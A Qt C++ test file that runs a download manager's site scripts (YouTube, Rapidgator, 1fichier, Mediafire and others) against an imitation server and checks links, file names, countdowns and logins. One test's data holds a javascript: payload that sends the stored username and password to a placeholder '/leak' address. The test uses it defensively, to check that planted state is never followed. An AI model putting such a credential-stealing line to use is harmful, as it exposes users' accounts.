/*
 * Drives each site script (the :/name.js resources) through a StrategyFlow against the shared test
 * server, which each test fills with routes and handlers imitating the host's pages. Two
 * table-driven tests run every script on a page it should not understand and on a page that
 * reports a missing file. The other tests follow one site each through its free or premium path.
 * They check the link, file name, countdown, the page left for the user or the reply handed over,
 * and how often the server was asked for each address. Some handlers answer per request: by
 * cookie, method, form field or a call count. This lets one address serve different pages as the
 * script moves through login, forms and waits.
 */
#include <QJsonArray>
#include <QJsonDocument>
#include <QNetworkCookie>
#include <QWebView>
#include <QtTest>

#include "network/sharedcookiejar.h"
#include "strategyflow.h"
#include "testhttpserver.h"

using testsupport::HttpRequest;
using testsupport::HttpRoute;
using testsupport::TestHttpServer;

namespace strategytest {

// Each site script against a small imitation of its host's pages.
class StrategyScriptsTest : public StrategyTestCase
{
    Q_OBJECT

private slots:
    void unknownPageIsShown_data();
    void unknownPageIsShown();
    void missingFileFails_data();
    void missingFileFails();

    void youtubeTakesTheBestPlainStream();
    void youtubeLeavesCipheredStreamsToTheUser();
    void dailymotionTakesTheBestFile();
    void dailymotionShowsAStreamOnlyVideo();
    void vimeoTakesTheWidestProgressiveFile();
    void rapidgatorFreeWaitsAndShowsTheCaptcha();
    void rapidgatorPremiumLogsInForThePremiumLink();
    void rapidgatorRefusedLoginIsShown();
    void loginFormSendingTheAccountElsewhereIsShown_data();
    void loginFormSendingTheAccountElsewhereIsShown();
    void loginStateLeftByAnotherPageIsNotFollowed_data();
    void loginStateLeftByAnotherPageIsNotFollowed();
    void uploadedPremiumSendsTheDownloadForm();
    void turbobitFreeWaitsForTheLink();
    void hitfileReloadsAfterTheLimit();
    void nitroflareFreeWaitsAndShowsTheCaptcha();
    void onefichierFreeSendsTheAccessForm();
    void onefichierPauseIsCountedDown();
    void uptoboxWaitsAndSendsTheWaitingForm();
    void mediafireUnscramblesTheLink();
    void mediafireShowsAProtectedFile();
    void zippyshareWaitsForThePageScript();
    void katfileFreeGoesThroughBothForms();
    void ddownloadPremiumLogsInAndSendsThePremiumForm();

private:
    // Like the site-page check, but compares the shown page's path once, without waiting for it to
    // change.
    void verifyShownAt(const StrategyFlow& flow, const QString& path);
};

void StrategyScriptsTest::verifyShownAt(const StrategyFlow& flow, const QString& path)
{
    // The message names the link or error, so a flow that ended instead of showing the page
    // reports how.
    QVERIFY2(!flow.ended(), qPrintable(QStringLiteral("ended with link %1, error %2 %3")
                                           .arg(flow.link)
                                           .arg(flow.errorCode)
                                           .arg(flow.errorText)));
    QVERIFY(shownPage() != nullptr);
    QCOMPARE(shownPage()->url().path(), path);
}

void StrategyScriptsTest::unknownPageIsShown_data()
{
    QTest::addColumn<QString>("strategy");
    // Every script is named by its resource path, e.g. "youtube" becomes ":/youtube.js".
    for (const char* name :
         {"youtube", "dailymotion", "vimeo", "rapidgator", "uploaded", "turbobit", "nitroflare",
          "1fichier", "uptobox", "mediafire", "zippyshare", "katfile", "ddownload", "hitfile"}) {
        QTest::newRow(name) << QStringLiteral(":/%1.js").arg(QLatin1String(name));
    }
}

// A page the script does not understand goes to the user instead of waiting
// for the hang guard.
void StrategyScriptsTest::unknownPageIsShown()
{
    QFETCH(QString, strategy);
    // The page names no file, link or error the scripts look for, so each must hand it to the
    // user.
    m_server->setRoute("/file/x", page("<html><body><h1>Down for maintenance</h1>"
                                       "<p>Back soon.</p></body></html>"));
    StrategyFlow flow(strategy);
    flow.start(m_server->url(QStringLiteral("/file/x")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    verifyShownAt(flow, QStringLiteral("/file/x"));
}

void StrategyScriptsTest::missingFileFails_data()
{
    QTest::addColumn<QString>("strategy");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("text");
    const QString notFound = QStringLiteral("File not found");
    // Each row pairs a script with the wording its host uses for a missing file; all but youtube
    // must map it to "File not found".
    QTest::newRow("rapidgator") << ":/rapidgator.js" << QByteArray("<h3>404 File not found</h3>")
                                << notFound;
    QTest::newRow("uploaded") << ":/uploaded.js"
                              << QByteArray("<h1>This file has been removed.</h1>") << notFound;
    QTest::newRow("turbobit") << ":/turbobit.js"
                              << QByteArray("<div>File not found. Probably it was deleted.</div>")
                              << notFound;
    QTest::newRow("hitfile") << ":/hitfile.js" << QByteArray("<p>File was not found.</p>")
                             << notFound;
    QTest::newRow("nitroflare") << ":/nitroflare.js" << QByteArray("<b>File doesn't exist</b>")
                                << notFound;
    QTest::newRow("1fichier") << ":/1fichier.js"
                              << QByteArray("<div class=\"bloc\">The requested file could not be "
                                            "found</div>")
                              << notFound;
    QTest::newRow("uptobox") << ":/uptobox.js" << QByteArray("<h1>File not found</h1>") << notFound;
    QTest::newRow("mediafire") << ":/mediafire.js"
                               << QByteArray("<h3>Invalid or Deleted File.</h3>") << notFound;
    QTest::newRow("zippyshare") << ":/zippyshare.js"
                                << QByteArray("<div>File does not exist on this server</div>")
                                << notFound;
    QTest::newRow("katfile") << ":/katfile.js" << QByteArray("<h2>File Not Found</h2>") << notFound;
    QTest::newRow("ddownload") << ":/ddownload.js"
                               << QByteArray("<p>The file was deleted by its owner</p>")
                               << notFound;
    // The youtube row reports the reason from the player response instead, prefixed with "Video
    // unavailable: ".
    QTest::newRow("youtube") << ":/youtube.js"
                             << QByteArray("<script>var ytInitialPlayerResponse = "
                                           "{\"playabilityStatus\": {\"status\": \"ERROR\", "
                                           "\"reason\": \"This video is private\"}};</script>")
                             << QStringLiteral("Video unavailable: This video is private");
}

void StrategyScriptsTest::missingFileFails()
{
    QFETCH(QString, strategy);
    QFETCH(QByteArray, body);
    QFETCH(QString, text);
    // The row's text is wrapped in a bare page at the same address for every script.
    m_server->setRoute("/file/x", page("<html><body>" + body + "</body></html>"));
    StrategyFlow flow(strategy);
    flow.start(m_server->url(QStringLiteral("/file/x")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.errorCode, 1);
    QCOMPARE(flow.errorText, text);
    // A failure ends the flow without leaving any page for the user.
    QVERIFY(shownPage() == nullptr);
}

void StrategyScriptsTest::youtubeTakesTheBestPlainStream()
{
    // The watch page is served for any query, so v=abc reaches it.
    m_server->setRoute("/watch", page(fixture(QStringLiteral("youtube-watch.html"))));
    StrategyFlow flow(QStringLiteral(":/youtube.js"));
    flow.start(QUrl(base() + QStringLiteral("/watch?v=abc")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The tallest MP4 with its address in the clear; not the WebM, not the
    // ciphered one.
    QCOMPARE(flow.link, base() + QStringLiteral("/videoplayback?itag=22"));
    QCOMPARE(flow.premium, false);
    // The expected name shows how the fixture's title is turned into a file name.
    QCOMPARE(flow.fileName, QStringLiteral("A_ fixture_video.mp4"));
}

void StrategyScriptsTest::youtubeLeavesCipheredStreamsToTheUser()
{
    m_server->setRoute("/watch", page(fixture(QStringLiteral("youtube-ciphered.html"))));
    StrategyFlow flow(QStringLiteral(":/youtube.js"));
    flow.start(QUrl(base() + QStringLiteral("/watch?v=abc")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // With only ciphered streams, the script shows the watch page rather than taking a link.
    verifyShownAt(flow, QStringLiteral("/watch"));
}

void StrategyScriptsTest::dailymotionTakesTheBestFile()
{
    m_server->setRoute("/video/x7tgad0", page(fixture(QStringLiteral("dailymotion-video.html"))));
    m_server->setRoute("/player/metadata/video/x7tgad0",
                       json(fixture(QStringLiteral("dailymotion-metadata.json"))));
    StrategyFlow flow(QStringLiteral(":/dailymotion.js"));
    flow.start(m_server->url(QStringLiteral("/video/x7tgad0")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/cdn/x7tgad0-720.mp4"));
    QCOMPARE(flow.fileName, QStringLiteral("Fixture clip.mp4"));
    QCOMPARE(m_server->requestsFor("/player/metadata/video/x7tgad0").size(), 1);
}

void StrategyScriptsTest::dailymotionShowsAStreamOnlyVideo()
{
    m_server->setRoute("/video/x7tgad0", page(fixture(QStringLiteral("dailymotion-video.html"))));
    // The metadata has streams only, so the script must leave the video page to the user.
    m_server->setRoute("/player/metadata/video/x7tgad0",
                       json(fixture(QStringLiteral("dailymotion-streamonly.json"))));
    StrategyFlow flow(QStringLiteral(":/dailymotion.js"));
    flow.start(m_server->url(QStringLiteral("/video/x7tgad0")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    verifyShownAt(flow, QStringLiteral("/video/x7tgad0"));
}

void StrategyScriptsTest::vimeoTakesTheWidestProgressiveFile()
{
    m_server->setRoute("/76979871", page(fixture(QStringLiteral("vimeo-clip.html"))));
    m_server->setRoute("/video/76979871/config",
                       json(fixture(QStringLiteral("vimeo-config.json"))));
    StrategyFlow flow(QStringLiteral(":/vimeo.js"));
    flow.start(m_server->url(QStringLiteral("/76979871")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/clip-1080.mp4"));
    QCOMPARE(flow.fileName, QStringLiteral("Fixture clip.mp4"));
    // The address named in the page, its escaped slashes and query intact.
    const QList<HttpRequest> asked = m_server->requestsFor("/video/76979871/config");
    QCOMPARE(asked.size(), 1);
    // The full target proves the script unescaped the slashes in the page's address and kept its
    // query, h and s.
    QCOMPARE(asked.first().target, QByteArray("/video/76979871/config?h=5a1b&s=0c7d"));
}

void StrategyScriptsTest::rapidgatorFreeWaitsAndShowsTheCaptcha()
{
    m_server->setRoute("/file/3c2b/fixture.rar.html",
                       page(fixture(QStringLiteral("rapidgator-file.html"))));
    m_server->setRoute("/download/captcha",
                       page(fixture(QStringLiteral("rapidgator-captcha.html"))));
    StrategyFlow flow(QStringLiteral(":/rapidgator.js"));
    flow.start(m_server->url(QStringLiteral("/file/3c2b/fixture.rar.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The free path counted down before the captcha page was shown.
    QVERIFY(!flow.remaining.isEmpty());
    verifyShownAt(flow, QStringLiteral("/download/captcha"));
}

namespace {

// The Rapidgator imitation: a file page that offers the premium link to a
// session made by the login form.
void rapidgatorSite(TestHttpServer& server, const QByteArray& filePage,
                    const QByteArray& premiumPage, const QByteArray& loginPage)
{
    // The premium page is served only to a request carrying session=premium; every other request
    // gets the plain file page.
    server.setHandler("/file/3c2b/fixture.rar.html", [=](const HttpRequest& request) {
        return page(hasCookie(request, "session=premium") ? premiumPage : filePage);
    });
    // The login form's fields are LoginForm[email] and LoginForm[password]; a POST with the right
    // account gets the session, and anything else, including the first visit, gets the login page.
    server.setHandler("/auth/login", [=](const HttpRequest& request) {
        if (request.method == "POST" && formField(request.body, "LoginForm[email]") == kLogin &&
            formField(request.body, "LoginForm[password]") == kPassword) {
            return loggedIn("/profile/index", "session=premium");
        }
        return page(loginPage);
    });
    // The profile page offers a logout link, the sign that the login took.
    server.setRoute("/profile/index", page("<html><body><a href=\"/auth/logout\">Logout</a>"
                                           "</body></html>"));
}

} // namespace

void StrategyScriptsTest::rapidgatorPremiumLogsInForThePremiumLink()
{
    rapidgatorSite(*m_server, fixture(QStringLiteral("rapidgator-file.html")),
                   fixture(QStringLiteral("rapidgator-premium.html")),
                   fixture(QStringLiteral("rapidgator-login.html")));
    StrategyFlow flow(QStringLiteral(":/rapidgator.js"), kLogin, kPassword);
    flow.start(m_server->url(QStringLiteral("/file/3c2b/fixture.rar.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/download/premium/3c2b"));
    QCOMPARE(flow.premium, true);
    QCOMPARE(flow.fileName, QStringLiteral("fixture.rar"));
    // Two requests for /auth/login: the way to the login page and the sent form.
    QCOMPARE(m_server->requestsFor("/auth/login").size(), 2);
    verifyPasswordNotLogged();
}

void StrategyScriptsTest::rapidgatorRefusedLoginIsShown()
{
    rapidgatorSite(*m_server, fixture(QStringLiteral("rapidgator-file.html")),
                   fixture(QStringLiteral("rapidgator-premium.html")),
                   fixture(QStringLiteral("rapidgator-login.html")));
    // A wrong password: the login page comes back, and the script must leave it to the user.
    StrategyFlow flow(QStringLiteral(":/rapidgator.js"), kLogin, QStringLiteral("wrong"));
    flow.start(m_server->url(QStringLiteral("/file/3c2b/fixture.rar.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    verifyShownAt(flow, QStringLiteral("/auth/login"));
    // One try with the stored password, not a loop.
    QCOMPARE(m_server->requestsFor("/auth/login").size(), 2);
}

void StrategyScriptsTest::loginFormSendingTheAccountElsewhereIsShown_data()
{
    QTest::addColumn<QByteArray>("form");
    // Rows where the form would send the account either to a host other than the page's or in a
    // GET address.
    QTest::newRow("to another host") << QByteArray("method=\"post\" action=\"$OTHER/auth/login\"");
    QTest::newRow("in the address") << QByteArray("method=\"get\" action=\"/auth/login\"");
}

// The login helper fills in the account only for a form that posts it to the
// page's own host; any other form goes to the user untouched.
void StrategyScriptsTest::loginFormSendingTheAccountElsewhereIsShown()
{
    QFETCH(QByteArray, form);
    // Same scheme and port as the test server, with the host changed to localhost, so the action
    // names a host other than the page's.
    QUrl otherHost = m_server->url();
    otherHost.setHost(QStringLiteral("localhost"));
    form.replace("$OTHER", otherHost.toString(QUrl::StripTrailingSlash).toUtf8());
    rapidgatorSite(*m_server, fixture(QStringLiteral("rapidgator-file.html")),
                   fixture(QStringLiteral("rapidgator-premium.html")),
                   strategytest::fixture(QStringLiteral("rapidgator-login.html"), *m_server,
                                         {{"method=\"post\" action=\"/auth/login\"", form}}));
    StrategyFlow flow(QStringLiteral(":/rapidgator.js"), kLogin, kPassword);
    flow.start(m_server->url(QStringLiteral("/file/3c2b/fixture.rar.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    verifyShownAt(flow, QStringLiteral("/auth/login"));
    // Only the way to the login page: the form was never sent.
    QCOMPARE(m_server->requestsFor("/auth/login").size(), 1);
    verifyPasswordNotLogged();
}

void StrategyScriptsTest::loginStateLeftByAnotherPageIsNotFollowed_data()
{
    QTest::addColumn<bool>("fromAnotherSite");
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<bool>("loggedIn");
    // Code that would read the account inside the site's own page.
    const QByteArray code = "javascript:new Image().src = '@BASE@/leak?' + "
                            "encodeURIComponent(globalObj.getUsername() + ':' + "
                            "globalObj.getPassword()); void 0";
    QTest::newRow("code from another site, logged in") << true << code << true;
    QTest::newRow("code from another site, not logged in") << true << code << false;
    QTest::newRow("code from the site's own page, logged in") << false << code << true;
    QTest::newRow("code from the site's own page, not logged in") << false << code << false;
    // The last row plants a plain address of the other site instead of code.
    QTest::newRow("another site's address from the site's own page")
        << false << QByteArray("@OTHER@/leak") << true;
}

// The login helper keeps the file's address in window.name while it logs in.
// A page that wrote a state there before (a page of another site the window
// showed first, or a page of the site itself) makes it go nowhere but to an
// address of the site.
void StrategyScriptsTest::loginStateLeftByAnotherPageIsNotFollowed()
{
    QFETCH(bool, fromAnotherSite);
    QFETCH(QByteArray, file);
    QFETCH(bool, loggedIn);
    QUrl otherSite = m_server->url();
    otherSite.setHost(QStringLiteral("localhost"));
    const QByteArray other = otherSite.toString(QUrl::StripTrailingSlash).toUtf8();
    // @BASE@ becomes the test server's address and @OTHER@ the other site's, so both kinds of
    // entry name real addresses.
    file.replace("@BASE@", base().toUtf8()).replace("@OTHER@", other);
    const QByteArray filePath = "/file/3c2b/fixture.rar.html";
    // The file entry is made a JavaScript string literal by JSON: ["x"] compact is turned into "x"
    // by dropping the first and last characters.
    const QByteArray plant = "<script>window.name = 'fennow-rapidgator:' + JSON.stringify("
                             "{file: " +
                             QJsonDocument(QJsonArray{QString::fromUtf8(file)})
                                 .toJson(QJsonDocument::Compact)
                                 .mid(1)
                                 .chopped(1) +
                             "});</script>";
    QByteArray filePage = fixture(QStringLiteral("rapidgator-file.html"));
    QByteArray premiumPage = fixture(QStringLiteral("rapidgator-premium.html"));
    // When the state comes from the site's own page, both the file page and the premium page write
    // it before their own scripts run.
    if (!fromAnotherSite) {
        filePage.replace("<head>", "<head>" + plant);
        premiumPage.replace("<head>", "<head>" + plant);
    }
    rapidgatorSite(*m_server, filePage, premiumPage,
                   fixture(QStringLiteral("rapidgator-login.html")));
    // The /plant page, reached through the other host, writes the state and then moves the window
    // to the file page, so window.name carries over.
    m_server->setRoute("/plant", page("<html><head>" + plant + "<script>location.replace('" +
                                      base().toUtf8() + filePath +
                                      "');</script></head><body>plant</body></html>"));
    StrategyFlow flow(QStringLiteral(":/rapidgator.js"), kLogin, kPassword);
    if (loggedIn) {
        // A session cookie already in the shared jar makes the file page serve the premium page at
        // once, so no login is needed.
        sharedCookieJar.setCookiesFromUrl({QNetworkCookie("session", "premium")}, m_server->url());
    }
    flow.start(fromAnotherSite ? QUrl(QString::fromUtf8(other + "/plant"))
                               : m_server->url(QString::fromLatin1(filePath)));
    // Waits for the end itself, since every row must finish with the premium link.
    QTRY_VERIFY_WITH_TIMEOUT(flow.ended(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/download/premium/3c2b"));
    // A logged-in row never touches the login; one that is not must make the two usual requests
    // there.
    QCOMPARE(m_server->requestsFor("/auth/login").size(), loggedIn ? 0 : 2);
    QVERIFY(m_server->requestsFor("/leak").isEmpty());
    verifyPasswordNotLogged();
}

void StrategyScriptsTest::uploadedPremiumSendsTheDownloadForm()
{
    const QByteArray filePage = fixture(QStringLiteral("uploaded-file.html"));
    const QByteArray premiumPage = fixture(QStringLiteral("uploaded-premium.html"));
    // The file page depends only on the login cookie: the premium page with it, the plain file
    // page without it.
    m_server->setHandler("/file/u1x2", [=](const HttpRequest& request) {
        return page(hasCookie(request, "login=premium") ? premiumPage : filePage);
    });
    m_server->setRoute("/login", page(fixture(QStringLiteral("uploaded-login.html"))));
    m_server->setHandler("/io/login", [](const HttpRequest& request) {
        // The login is read from the fields id and pw, and is checked for any method.
        if (formField(request.body, "id") == kLogin && formField(request.body, "pw") == kPassword) {
            return loggedIn("/me", "login=premium");
        }
        return page("<html><body>wrong</body></html>");
    });
    m_server->setRoute("/me", page("<html><body><a href=\"/logout\">Logout</a></body></html>"));
    // The file comes only as the answer to a POST with the login cookie; anything else is a 404.
    m_server->setHandler("/dl/u1x2", [](const HttpRequest& request) {
        return request.method == "POST" && hasCookie(request, "login=premium")
                   ? strategytest::file("fixture.zip")
                   : HttpRoute::notFound();
    });
    StrategyFlow flow(QStringLiteral(":/uploaded.js"), kLogin, kPassword);
    flow.start(m_server->url(QStringLiteral("/file/u1x2")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The file came as the answer to the form, handed over as it is.
    QCOMPARE(flow.replyUrl.path(), QStringLiteral("/dl/u1x2"));
    QCOMPARE(flow.replyType, QByteArray("application/octet-stream"));
    // The file name is taken from the reply, since no link was given.
    QCOMPARE(flow.fileName, QStringLiteral("fixture.zip"));
    verifyPasswordNotLogged();
}

void StrategyScriptsTest::turbobitFreeWaitsForTheLink()
{
    // Only the file page and the free download page exist; the link must come from the free page.
    m_server->setRoute("/tb42.html", page(fixture(QStringLiteral("turbobit-file.html"))));
    m_server->setRoute("/download/free/tb42", page(fixture(QStringLiteral("turbobit-free.html"))));
    StrategyFlow flow(QStringLiteral(":/turbobit.js"));
    flow.start(m_server->url(QStringLiteral("/tb42.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The link comes out of the free page, and the flow must count down before giving it.
    QCOMPARE(flow.link, base() + QStringLiteral("/download/redirect/0f1e/tb42"));
    QCOMPARE(flow.premium, false);
    QCOMPARE(flow.fileName, QStringLiteral("fixture.avi"));
    QVERIFY(!flow.remaining.isEmpty());
}

// A download limit that has run out leaves a stale page: it is loaded again,
// and then offers the captcha.
void StrategyScriptsTest::hitfileReloadsAfterTheLimit()
{
    m_server->setRoute("/hf7.html", page(fixture(QStringLiteral("hitfile-file.html"))));
    const QByteArray limit = fixture(QStringLiteral("hitfile-limit.html"));
    const QByteArray captcha = fixture(QStringLiteral("hitfile-captcha.html"));
    // The handler captures by copy, so a shared counter lets every call and the test itself see
    // one count: the first request gets the limit page, each later one the captcha page.
    auto served = std::make_shared<int>(0);
    m_server->setHandler("/download/free/hf7", [=](const HttpRequest&) {
        return page(++*served == 1 ? limit : captcha);
    });
    StrategyFlow flow(QStringLiteral(":/hitfile.js"));
    flow.start(m_server->url(QStringLiteral("/hf7.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    verifyShownAt(flow, QStringLiteral("/download/free/hf7"));
    QVERIFY(!flow.remaining.isEmpty());
    // Exactly two loads: the stale limit page, then the captcha after the reload.
    QCOMPARE(*served, 2);
}

void StrategyScriptsTest::nitroflareFreeWaitsAndShowsTheCaptcha()
{
    // Only the file page exists; the script must count down and then show it for the captcha.
    m_server->setRoute("/view/NF1/fixture.part1.rar",
                       page(fixture(QStringLiteral("nitroflare-file.html"))));
    StrategyFlow flow(QStringLiteral(":/nitroflare.js"));
    flow.start(m_server->url(QStringLiteral("/view/NF1/fixture.part1.rar")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QVERIFY(!flow.remaining.isEmpty());
    verifyShownAt(flow, QStringLiteral("/view/NF1/fixture.part1.rar"));
}

void StrategyScriptsTest::onefichierFreeSendsTheAccessForm()
{
    const QByteArray filePage = fixture(QStringLiteral("1fichier-file.html"));
    const QByteArray linkPage = fixture(QStringLiteral("1fichier-link.html"));
    // One handler serves every target: only a POST to "/?f1x2y3" gets the link page, and the first
    // GET gets the file page.
    m_server->setHandler("/", [=](const HttpRequest& request) {
        return page(request.method == "POST" && request.target == "/?f1x2y3" ? linkPage : filePage);
    });
    StrategyFlow flow(QStringLiteral(":/1fichier.js"));
    flow.start(QUrl(base() + QStringLiteral("/?f1x2y3")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/dl/f1x2y3/fixture.iso"));
    QCOMPARE(flow.premium, false);
    QCOMPARE(flow.fileName, QStringLiteral("fixture.iso"));
}

// The pause between free downloads is counted down in the list; the page is
// loaded again only when it is over.
void StrategyScriptsTest::onefichierPauseIsCountedDown()
{
    // Every request gets the pause page, which must start a countdown without a reload.
    m_server->setRoute("/", page(fixture(QStringLiteral("1fichier-pause.html"))));
    StrategyFlow flow(QStringLiteral(":/1fichier.js"));
    flow.start(QUrl(base() + QStringLiteral("/?f1x2y3")));
    // Waits for the countdown to begin rather than for the flow to settle, since it must not
    // settle.
    QTRY_VERIFY_WITH_TIMEOUT(!flow.remaining.isEmpty(), kSettleMs);
    // The first entry must be 3 * 60 - 1 = 179.
    QCOMPARE(flow.remaining.first(), 3 * 60 - 1);
    QVERIFY(!flow.settled());
    // One request only: the page was not loaded again during the pause.
    QCOMPARE(m_server->requestsFor("/").size(), 1);
}

void StrategyScriptsTest::uptoboxWaitsAndSendsTheWaitingForm()
{
    const QByteArray filePage = fixture(QStringLiteral("uptobox-file.html"));
    const QByteArray linkPage = fixture(QStringLiteral("uptobox-link.html"));
    // Only a POST carrying waitingToken=w4it gets the link page; any other request gets the file
    // page again.
    m_server->setHandler("/ub7", [=](const HttpRequest& request) {
        return page(request.method == "POST" && formField(request.body, "waitingToken") == "w4it"
                        ? linkPage
                        : filePage);
    });
    StrategyFlow flow(QStringLiteral(":/uptobox.js"));
    flow.start(m_server->url(QStringLiteral("/ub7")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/dl/ub7/fixture.mp4"));
    QCOMPARE(flow.fileName, QStringLiteral("fixture.mp4"));
    // The waiting form is sent only after a countdown, so remaining is filled.
    QVERIFY(!flow.remaining.isEmpty());
}

void StrategyScriptsTest::mediafireUnscramblesTheLink()
{
    const QString link = base() + QStringLiteral("/dl/mf1/fixture.zip");
    m_server->setRoute("/file/mf1/fixture.zip/file",
                       page(strategytest::fixture(QStringLiteral("mediafire-file.html"), *m_server,
                                                  {{"@SCRAMBLED@", link.toUtf8().toBase64()}})));
    StrategyFlow flow(QStringLiteral(":/mediafire.js"));
    flow.start(m_server->url(QStringLiteral("/file/mf1/fixture.zip/file")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, link);
    // The whole name from the label's title, not its shortened text.
    QCOMPARE(flow.fileName, QStringLiteral("fixture archive with a long name.zip"));
}

void StrategyScriptsTest::mediafireShowsAProtectedFile()
{
    m_server->setRoute("/file/mf1/fixture.zip/file",
                       page(fixture(QStringLiteral("mediafire-password.html"))));
    StrategyFlow flow(QStringLiteral(":/mediafire.js"));
    flow.start(m_server->url(QStringLiteral("/file/mf1/fixture.zip/file")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // A password-protected file is shown to the user at its own address.
    verifyShownAt(flow, QStringLiteral("/file/mf1/fixture.zip/file"));
}

void StrategyScriptsTest::zippyshareWaitsForThePageScript()
{
    m_server->setRoute("/v/Zx81/file.html", page(fixture(QStringLiteral("zippyshare-file.html"))));
    StrategyFlow flow(QStringLiteral(":/zippyshare.js"));
    flow.start(m_server->url(QStringLiteral("/v/Zx81/file.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The link is built by the page's own script, with the space in the name percent-encoded; the
    // file name keeps the plain space.
    QCOMPARE(flow.link, base() + QStringLiteral("/d/Zx81/16/fixture%20file.mp3"));
    QCOMPARE(flow.fileName, QStringLiteral("fixture file.mp3"));
}

void StrategyScriptsTest::katfileFreeGoesThroughBothForms()
{
    const QByteArray filePage = fixture(QStringLiteral("katfile-file.html"));
    const QByteArray waitPage = fixture(QStringLiteral("katfile-wait.html"));
    const QByteArray linkPage = fixture(QStringLiteral("katfile-link.html"));
    m_server->setHandler("/k4t/fixture.rar.html", [=](const HttpRequest& request) {
        // The op field picks the step: download1 with method_free gives the wait page, download2
        // gives the link page, and anything else the file page.
        const QString op = formField(request.body, QStringLiteral("op"));
        if (request.method == "POST" && op == "download1" &&
            !formField(request.body, "method_free").isEmpty()) {
            return page(waitPage);
        }
        if (request.method == "POST" && op == "download2") {
            return page(linkPage);
        }
        return page(filePage);
    });
    StrategyFlow flow(QStringLiteral(":/katfile.js"));
    flow.start(m_server->url(QStringLiteral("/k4t/fixture.rar.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    QCOMPARE(flow.link, base() + QStringLiteral("/d/k4t/fixture.rar"));
    QCOMPARE(flow.premium, false);
    QCOMPARE(flow.fileName, QStringLiteral("fixture.rar"));
    QVERIFY(!flow.remaining.isEmpty());
    // Three requests: the file page, the first form and the second form.
    QCOMPARE(m_server->requestsFor("/k4t/fixture.rar.html").size(), 3);
}

void StrategyScriptsTest::ddownloadPremiumLogsInAndSendsThePremiumForm()
{
    const QByteArray filePage = fixture(QStringLiteral("ddownload-file.html"));
    const QByteArray premiumPage = fixture(QStringLiteral("ddownload-premium.html"));
    const QByteArray loginPage = fixture(QStringLiteral("ddownload-login.html"));
    m_server->setHandler("/dd9/fixture.7z.html", [=](const HttpRequest& request) {
        // Without the session cookie every request gets the plain file page, so the login has to
        // come first.
        if (!hasCookie(request, "xfss=premium")) {
            return page(filePage);
        }
        // With the cookie, only a POST carrying method_premium gets the file; a GET gets the
        // premium page with its form.
        if (request.method == "POST" && !formField(request.body, "method_premium").isEmpty()) {
            return strategytest::file("fixture.7z");
        }
        return page(premiumPage);
    });
    m_server->setHandler("/login.html", [=](const HttpRequest& request) {
        if (request.method == "POST" && formField(request.body, "login") == kLogin &&
            formField(request.body, "password") == kPassword) {
            // The login is accepted only as a POST with the right account, which then sets the
            // xfss cookie.
            return loggedIn("/?op=my_account", "xfss=premium");
        }
        return page(loginPage);
    });
    // The account page, with its logout link, answers at "/", the address loggedIn is given with
    // op=my_account.
    m_server->setRoute("/", page("<html><body><a href=\"/?op=logout\">Logout</a></body></html>"));
    StrategyFlow flow(QStringLiteral(":/ddownload.js"), kLogin, kPassword);
    flow.start(m_server->url(QStringLiteral("/dd9/fixture.7z.html")));
    QTRY_VERIFY_WITH_TIMEOUT(flow.settled(), kSettleMs);
    // The file came as the answer to the premium form posted back to the file page's own address.
    QCOMPARE(flow.replyUrl.path(), QStringLiteral("/dd9/fixture.7z.html"));
    QCOMPARE(flow.replyType, QByteArray("application/octet-stream"));
    QCOMPARE(flow.fileName, QStringLiteral("fixture.7z"));
    verifyPasswordNotLogged();
}

} // namespace strategytest

QTEST_MAIN(strategytest::StrategyScriptsTest)
#include "tst_strategyscripts.moc"
